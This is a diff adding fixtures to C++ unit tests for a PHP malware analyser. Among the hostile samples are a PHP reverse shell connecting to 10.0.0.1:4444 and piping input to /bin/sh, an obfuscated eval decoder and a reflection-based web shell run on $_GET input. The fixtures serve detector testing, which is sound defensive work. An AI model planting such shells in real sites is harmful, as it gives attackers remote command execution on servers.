@@ -124,6 +124,10 @@ TEST(ScriptAnalyser, FindsPhpFlows) {
          "<?php if (!function_exists('d')) { function d($s) { $o = ''; for ($i = 0; $i < strlen($s); $i++) "
          "{ $o .= chr(ord($s[$i]) - 1); } return $o; } }\neval(d('tztufn)%`HFU\\(d(^*<'));",
          TRisk::Certain, TSinkKind::Command},
+        {"a shell whose standard input reads from a connection", "a.php",
+         "<?php $s = fsockopen('10.0.0.1', 4444); $p = proc_open('/bin/sh -i', array(0 => array('pipe', 'r')), $pipes);\n"
+         "while (!feof($s)) { $c = fread($s, 1024); fwrite($pipes[0], $c); }",
+         TRisk::Certain, TSinkKind::Command},
         {"code kept in a class's doc comment, read back by reflection", "a.php",
          "<?php\n/**\n * sys\n * tem\n */\nclass Doc { }\n$r = new ReflectionClass('Doc'); $d = $r->getDocComment();\n"
          "$f = substr($d, strpos($d, 'sys'), 3) . substr($d, strpos($d, 'tem'), 3); $f($_GET['c']);",
@@ -244,6 +248,9 @@ TEST(ScriptAnalyser, LeavesBenignPhpIdiomsAlone) {
         {"a module's method stores its image beside itself", "a.php",
          "<?php class Block { function save() { move_uploaded_file($_FILES['i']['tmp_name'], __DIR__ . '/' . $_FILES['i']['name']); } }\n"
          "$b = new Block(); $b->save();",
+         TRisk::Suspicious, TSinkKind::FileWrite},
+        {"a form's text piped to a mailer", "a.php",
+         "<?php $p = proc_open('/usr/sbin/sendmail -t', array(0 => array('pipe', 'r')), $pipes); fwrite($pipes[0], $_POST['body']);",
          TRisk::Suspicious, TSinkKind::FileWrite},
         {"an upload moved to a fixed folder", "a.php",
          "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'up/' . basename($_FILES['f']['name']));", TRisk::None},
